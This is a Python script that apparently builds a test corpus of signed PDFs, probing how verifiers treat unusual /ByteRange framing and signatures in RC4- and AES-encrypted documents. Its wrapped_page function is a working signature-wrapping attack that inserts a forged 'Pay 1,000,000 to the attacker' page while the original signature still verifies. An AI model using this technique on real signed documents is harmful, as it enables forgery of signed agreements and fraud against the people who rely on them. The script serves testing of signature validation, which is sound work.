#!/usr/bin/python3
"""Signed PDFs whose byte ranges frame, or do not frame, their signature's own /Contents.

usage: frame-pdfs.py IN_DIR OUT_DIR

IN_DIR is the folder of make-embedded.sh (base.pdf, pdfsig1.pdf, signer.pem, signer.key,
inter.pem, root.pem). Every signature below but pdfsig's is `openssl cms -sign -binary -noattr`
(SHA-256, adbe.pkcs7.detached, fixed /M, /Name the signer's common name) over the byte ranges the
document finally names, so that the CMS verifies over them whatever they frame; each document is
an incremental update of base.pdf unless it says otherwise, its field a widget on the first page.

framed.pdf           the ranges leave out "<" digits ">" of /Contents: nothing else
digits.pdf           the ranges leave out the hex digits alone, the delimiters signed
direct.pdf           the value dictionary written inside its field (/V << ... >>), framed
ranges-0-10-20-30.pdf  /ByteRange [0 10 20 30]: the signature covers 40 bytes of the header
gap-wider.pdf        the gap holds /Contents and the byte after its ">"
start-5.pdf          the first range starts at byte 5
dictionary-outside.pdf  the second range ends two bytes after /Contents, inside its dictionary
wrapped-page.pdf     pdfsig1.pdf (signed by pdfsig) rewritten as a signature-wrapping attack: the
                     bytes behind /Contents moved to the end of the file, /ByteRange naming them
                     there, and in the gap, after /Contents written shorter (its CMS as DER), the
                     dictionary's end, a cross-reference section where the moved bytes' startxref
                     points, and the objects it lists: a new content stream for the page ("Pay
                     1,000,000 to the attacker") and the page written again. Every reader shows
                     the new page; the CMS still verifies over the ranges.
merged-rc4.pdf, merged-aes128.pdf, merged-aes256.pdf
                     base.pdf encrypted by qpdf (empty user password; RC4-128, AES-128, AES-256),
                     then signed in an update whose one object is field, widget and signature value
                     at once (/V naming itself, no /Type, /Filter /Adobe.PPKMS), as old writers
                     made them. /Contents stands unencrypted; /T and /M are encrypted with the
                     object's key (the file key from qpdf --show-encryption-key)
untyped-rc4.pdf      the RC4 document signed with a value dictionary of its own without /Type
direct-aes128.pdf    the AES-128 document signed with the value inside its field

The script checks what it wrote: openssl verifies each CMS over its ranges, and pdftotext shows the
attacker's text on the wrapped page.
"""
import hashlib
import os
import re
import subprocess
import sys
import tempfile

from cryptography import x509
from cryptography.hazmat.primitives import padding
from cryptography.hazmat.primitives.ciphers import Cipher, algorithms, modes
from cryptography.x509.oid import NameOID

CAPACITY = 8192  # bytes of /Contents
DATE = b"D:20250301100000Z"
ATTACKER_TEXT = b"Pay 1,000,000 to the attacker"


def run(*args, data=None):
    return subprocess.run(args, input=data, capture_output=True, check=True).stdout


def qpdf(*args):
    return run("qpdf", *args)


class Source:
    """What an update of a qpdf-written PDF needs: its trailer, catalog, first page and key."""

    def __init__(self, path):
        self.path = path
        self.data = open(path, "rb").read()
        trailer = qpdf("--show-object=trailer", path)
        self.size = int(re.search(rb"/Size (\d+)", trailer).group(1))
        self.root = int(re.search(rb"/Root (\d+) 0 R", trailer).group(1))
        keep = [re.search(key, self.data[self.data.rindex(b"trailer"):])
                for key in (rb"/ID\s*\[[^\]]*\]", rb"/Encrypt \d+ 0 R")]
        self.keep = b" ".join(m.group(0) for m in keep if m)
        self.prev = int(re.findall(rb"startxref\s+(\d+)", self.data)[-1])
        self.key, self.method = None, None
        shown = subprocess.run(["qpdf", "--show-encryption", "--show-encryption-key", path],
                               capture_output=True).stdout
        key = re.search(rb"Encryption key = ([0-9a-f]+)", shown)
        if key:
            self.key = bytes.fromhex(key.group(1).decode())
            revision = int(re.search(rb"R = (\d+)", shown).group(1))
            self.method = {3: "rc4", 4: "aesv2", 6: "aesv3"}[revision]
        self.catalog = self.show(self.root)
        self.page = int(re.search(rb"page 1: (\d+) 0 R", qpdf("--show-pages", path)).group(1))
        self.page_text = self.show(self.page)

    def show(self, number):
        """The object as qpdf shows it, decrypted: written again as it stands only where it holds
        no string, which would need encrypting."""
        text = qpdf("--show-object=%d" % number, self.path).strip()
        assert not self.key or not re.search(rb"\(|(?<!<)<(?!<)", text), "a string in %r" % text
        return text


def rc4(key, data):
    s = list(range(256))
    j = 0
    for i in range(256):
        j = (j + s[i] + key[i % len(key)]) % 256
        s[i], s[j] = s[j], s[i]
    out, i, j = bytearray(), 0, 0
    for byte in data:
        i = (i + 1) % 256
        j = (j + s[i]) % 256
        s[i], s[j] = s[j], s[i]
        out.append(byte ^ s[(s[i] + s[j]) % 256])
    return bytes(out)


def encrypted(src, number, text):
    """A string of object `number` as the document's handler writes it (ISO 32000-1, 7.6.2)."""
    if not src.key:
        return b"(" + text + b")"
    if src.method == "aesv3":
        key = src.key
    else:
        salt = b"sAlT" if src.method == "aesv2" else b""
        key = hashlib.md5(src.key + number.to_bytes(3, "little") + (0).to_bytes(2, "little") + salt).digest()
        key = key[:min(len(src.key) + 5, 16)]
    if src.method == "rc4":
        return b"<" + rc4(key, text).hex().encode() + b">"
    iv = bytes(range(16))  # fixed: the same input gives the same document
    padder = padding.PKCS7(128).padder()
    plain = padder.update(text) + padder.finalize()
    encryptor = Cipher(algorithms.AES(key), modes.CBC(iv)).encryptor()
    return b"<" + (iv + encryptor.update(plain) + encryptor.finalize()).hex().encode() + b">"


def cms(signer_dir, content):
    with tempfile.TemporaryDirectory() as t:
        path = os.path.join(t, "content")
        open(path, "wb").write(content)
        return run("openssl", "cms", "-sign", "-binary", "-noattr", "-md", "sha256", "-in", path, "-outform", "DER",
                   "-signer", os.path.join(signer_dir, "signer.pem"),
                   "-inkey", os.path.join(signer_dir, "signer.key"),
                   "-certfile", os.path.join(signer_dir, "inter.pem"))


def verifies(signer_dir, data, ranges, blob):
    a, b, c, d = ranges
    with tempfile.TemporaryDirectory() as t:
        content, sig = os.path.join(t, "content"), os.path.join(t, "sig")
        open(content, "wb").write(data[a:a + b] + data[c:c + d])
        open(sig, "wb").write(blob)
        return subprocess.run(["openssl", "cms", "-verify", "-binary", "-inform", "DER", "-in", sig, "-content",
                               content, "-CAfile", os.path.join(signer_dir, "root.pem"), "-purpose", "any",
                               "-out", os.devnull], capture_output=True).returncode == 0


def signer_name():
    """The signer certificate's common name in UTF-8, as /Name, which verification compares with it."""
    pem = open(os.path.join(SIGNER, "signer.pem"), "rb").read()
    name = x509.load_pem_x509_certificate(pem).subject.get_attributes_for_oid(NameOID.COMMON_NAME)[0].value
    return name.encode("utf-8")


def signature_keys(src, number):
    return (b"/Filter /Adobe.PPKMS /SubFilter /adbe.pkcs7.detached /Name " + encrypted(src, number, signer_name()) +
            b" /M " + encrypted(src, number, DATE) +
            b" /ByteRange [0 0 0 0]" + b" " * 40 + b" /Contents <" + b"0" * (2 * CAPACITY) + b">")


def signed_update(src, layout, ranges_of):
    """`src` with a signed field, its value dictionary placed as `layout` says: "typed" (an object
    of its own with /Type /Sig), "untyped" (an object of its own without /Type), "merged" (field,
    widget and value one object), "direct" (inside the field). `ranges_of(start, end, size)` gives
    the byte ranges from the places of /Contents' "<" and ">" and the file's size."""
    field, form = src.size, src.size + 1
    value = src.size + 2 if layout in ("typed", "untyped") else field
    widget = (b"/FT /Sig /T " + encrypted(src, field, b"Signature1") + b" /Type /Annot /Subtype /Widget"
              b" /Rect [0 0 0 0] /F 132 /P %d 0 R" % src.page)
    objects = []
    if layout == "merged":
        objects.append((field, b"<< " + widget + b" /V %d 0 R " % field + signature_keys(src, field) + b" >>"))
    elif layout == "direct":
        objects.append((field, b"<< " + widget + b" /V << /Type /Sig " + signature_keys(src, field) + b" >> >>"))
    else:
        objects.append((field, b"<< " + widget + b" /V %d 0 R >>" % value))
        kind = b"/Type /Sig " if layout == "typed" else b""
        objects.append((value, b"<< " + kind + signature_keys(src, value) + b" >>"))
    objects.append((form, b"<< /Fields [%d 0 R] /SigFlags 3 >>" % field))
    objects.append((src.root, src.catalog[:-2].rstrip() + b" /AcroForm %d 0 R >>" % form))
    objects.append((src.page, src.page_text[:-2].rstrip() + b" /Annots [%d 0 R] >>" % field))

    out = bytearray(src.data if src.data.endswith(b"\n") else src.data + b"\n")
    offsets = {}
    for number, body in objects:
        offsets[number] = len(out)
        out += b"%d 0 obj\n" % number + body + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n"
    for number in sorted(offsets):
        out += b"%d 1\n%010d 00000 n \n" % (number, offsets[number])
    size = max([src.size] + [n + 1 for n in offsets])
    out += b"trailer\n<< /Size %d /Root %d 0 R %s /Prev %d >>\nstartxref\n%d\n%%%%EOF\n" % (
        size, src.root, src.keep, src.prev, xref)

    start = out.rindex(b"/Contents <") + len(b"/Contents ")
    end = start + 2 * CAPACITY + 1  # the ">"
    ranges = ranges_of(start, end, len(out))
    at = out.rindex(b"/ByteRange [0 0 0 0]")
    room = len(b"/ByteRange [0 0 0 0]") + 40
    text = (b"/ByteRange [%d %d %d %d]" % ranges).ljust(room)
    assert len(text) == room
    out[at:at + room] = text
    a, b, c, d = ranges
    blob = cms(SIGNER, bytes(out[a:a + b] + out[c:c + d]))
    assert len(blob) <= CAPACITY
    out[start + 1:start + 1 + 2 * len(blob)] = blob.hex().encode()
    assert verifies(SIGNER, out, ranges, blob)
    return bytes(out)


def framed(start, end, size):
    return (0, start, end + 1, size - end - 1)


def wrapped_page(path):
    """The signature-wrapping attack on the last signature of `path` (see above)."""
    data = open(path, "rb").read()
    m = list(re.finditer(rb"/ByteRange\s*\[\s*(\d+)\s+(\d+)\s+(\d+)\s+(\d+)\s*\]", data))[-1]
    a, b, c, d = map(int, m.groups())
    assert a == 0 and c + d == len(data) and data[b:b + 1] == b"<" and data[c - 1:c] == b">"
    head, tail = data[:b], data[c:]
    startxref = int(re.findall(rb"startxref\s+(\d+)", tail)[-1])
    old = re.search(rb"xref\s+(.*?)trailer\s*(<<.*?>>)\s*startxref", data[startxref:], re.S)
    entries, lines = {}, old.group(1).split(b"\n")
    i = 0
    while i < len(lines):
        words = lines[i].split()
        i += 1
        if len(words) != 2:
            continue
        first, count = int(words[0]), int(words[1])
        for k in range(count):
            offset, generation, kind = lines[i + k].split()[:3]
            entries[first + k] = (int(offset), int(generation), kind)
        i += count
    trailer = old.group(2)
    src = Source(path)
    content, der = src.size, run("openssl", "cms", "-cmsout", "-inform", "DER", "-outform", "DER",
                                 data=bytes.fromhex(data[b + 1:c - 1].decode()))
    moved = startxref + 4096  # where the signed bytes behind /Contents go
    gap = bytearray(b"<" + der.hex().encode() + b"> /ByteRange [0 %d %d %d] >>\nendobj\n" % (b, moved, d))
    assert b + len(gap) < startxref, "no room before the moved startxref"
    gap += b" " * (startxref - b - len(gap) - 1) + b"\n"
    # The section stands where the moved startxref points; the objects it lists follow it.
    stream = b"BT /F1 24 Tf 72 700 Td (" + ATTACKER_TEXT + b") Tj ET"
    page = re.sub(rb"/Contents \d+ 0 R", b"/Contents %d 0 R" % content, src.page_text)
    added = [(content, b"<< /Length %d >>\nstream\n" % len(stream) + stream + b"\nendstream"), (src.page, page)]
    prev = re.search(rb"/Prev (\d+)", trailer).group(1)

    def section(entries):
        text = b"xref\n"
        for number in sorted(entries):
            offset, generation, kind = entries[number]
            text += b"%d 1\n%010d %05d %s \n" % (number, offset, generation, kind)
        return text + b"trailer\n<< /Size %d /Root %d 0 R /Prev %s >>\n" % (content + 1, src.root, prev)

    at = startxref + len(section({**entries, **{n: (0, 0, b"n") for n, _ in added}}))
    objects = b""
    for number, body in added:
        entries[number] = (at + len(objects), 0, b"n")
        objects += b"%d 0 obj\n" % number + body + b"\nendobj\n"
    gap += section(entries) + objects
    out = bytearray(head + gap)
    out += b"%" + b" " * (moved - len(out) - 2) + b"\n"
    assert len(out) == moved
    out += tail
    assert verifies(SIGNER, out, (0, b, moved, d), der)
    return bytes(out)


def main(in_dir, out_dir):
    global SIGNER
    SIGNER = in_dir
    os.makedirs(out_dir, exist_ok=True)
    base = Source(os.path.join(in_dir, "base.pdf"))

    def write(name, data):
        open(os.path.join(out_dir, name), "wb").write(data)

    write("framed.pdf", signed_update(base, "typed", framed))
    write("digits.pdf", signed_update(base, "typed", lambda s, e, n: (0, s + 1, e, n - e)))
    write("direct.pdf", signed_update(base, "direct", framed))
    write("ranges-0-10-20-30.pdf", signed_update(base, "typed", lambda s, e, n: (0, 10, 20, 30)))
    write("gap-wider.pdf", signed_update(base, "typed", lambda s, e, n: (0, s, e + 2, n - e - 2)))
    write("start-5.pdf", signed_update(base, "typed", lambda s, e, n: (5, s - 5, e + 1, n - e - 1)))
    write("dictionary-outside.pdf", signed_update(base, "typed", lambda s, e, n: (0, s, e + 1, 2)))
    wrapped = os.path.join(out_dir, "wrapped-page.pdf")
    write("wrapped-page.pdf", wrapped_page(os.path.join(in_dir, "pdfsig1.pdf")))
    assert ATTACKER_TEXT in run("pdftotext", wrapped, "-"), "the wrapped page does not show"

    with tempfile.TemporaryDirectory() as t:
        kinds = {"rc4": ["--allow-weak-crypto", "--encrypt", "", "owner", "128", "--use-aes=n", "--"],
                 "aes128": ["--encrypt", "", "owner", "128", "--use-aes=y", "--"],
                 "aes256": ["--encrypt", "", "owner", "256", "--"]}
        encrypted_base = {}
        for kind, options in kinds.items():
            path = os.path.join(t, kind + ".pdf")
            qpdf(*options, os.path.join(in_dir, "base.pdf"), path)
            encrypted_base[kind] = Source(path)
            write("merged-%s.pdf" % kind, signed_update(encrypted_base[kind], "merged", framed))
        write("untyped-rc4.pdf", signed_update(encrypted_base["rc4"], "untyped", framed))
        write("direct-aes128.pdf", signed_update(encrypted_base["aes128"], "direct", framed))


if __name__ == "__main__":
    if len(sys.argv) != 3:
        sys.exit(__doc__)
    main(sys.argv[1], sys.argv[2])
